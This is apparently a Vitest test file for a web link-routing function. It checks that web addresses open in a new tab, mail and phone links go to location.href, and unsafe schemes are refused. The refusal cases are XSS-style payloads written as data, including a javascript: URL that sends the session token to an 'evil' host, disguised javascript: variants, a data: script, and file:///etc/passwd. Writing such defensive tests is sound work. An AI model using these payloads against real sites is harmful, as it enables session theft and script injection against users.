/*
 * Checks how the web face routes addresses, against a fake window that is stubbed before each case
 * and removed after it. Web addresses must go to window.open, mail and phone links to
 * location.href, and refused ones must touch neither.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

import { openExternalUrl } from './linking.web';

type FakeWindow = { open: ReturnType<typeof vi.fn>; location: { href: string } };
let fake: FakeWindow;

beforeEach(() => {
  // A fresh mock and a known start address let a case prove that no navigation took place.
  fake = { open: vi.fn(), location: { href: 'http://app.local/' } };
  vi.stubGlobal('window', fake);
});
afterEach(() => {
  vi.unstubAllGlobals();
});

describe('openExternalUrl on the web', () => {
  // The second row expects the parser's normal form: lowercase scheme and an added root slash.
  it.each([
    ['https://toolora.ru/legal', 'https://toolora.ru/legal'],
    ['HTTP://example.com', 'http://example.com/'],
  ])('opens the web address %s in a new tab', async (url, opened) => {
    await expect(openExternalUrl(url)).resolves.toBe(true);
    expect(fake.open).toHaveBeenCalledWith(opened, '_blank', 'noopener,noreferrer');
    expect(fake.location.href).toBe('http://app.local/');
  });

  it.each(['mailto:info@toolora.ru', 'tel:+74950000000'])('hands %s to the system', async (url) => {
    await expect(openExternalUrl(url)).resolves.toBe(true);
    expect(fake.location.href).toBe(url);
    expect(fake.open).not.toHaveBeenCalled();
  });

  // Includes script schemes disguised by capitals, a leading space, a tab or a control character,
  // and a relative path, which does not parse without a base.
  it.each([
    'javascript:fetch("//evil/"+sessionStorage.getItem("toolora-session"))',
    ' JavaScript:alert(1)',
    'java\tscript:alert(1)',
    '\u0001javascript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'blob:http://app.local/0b1f',
    'vbscript:msgbox(1)',
    'file:///etc/passwd',
    '/cart',
    '',
  ])('refuses %j and opens nothing', async (url) => {
    await expect(openExternalUrl(url)).resolves.toBe(false);
    expect(fake.open).not.toHaveBeenCalled();
    expect(fake.location.href).toBe('http://app.local/');
  });
});
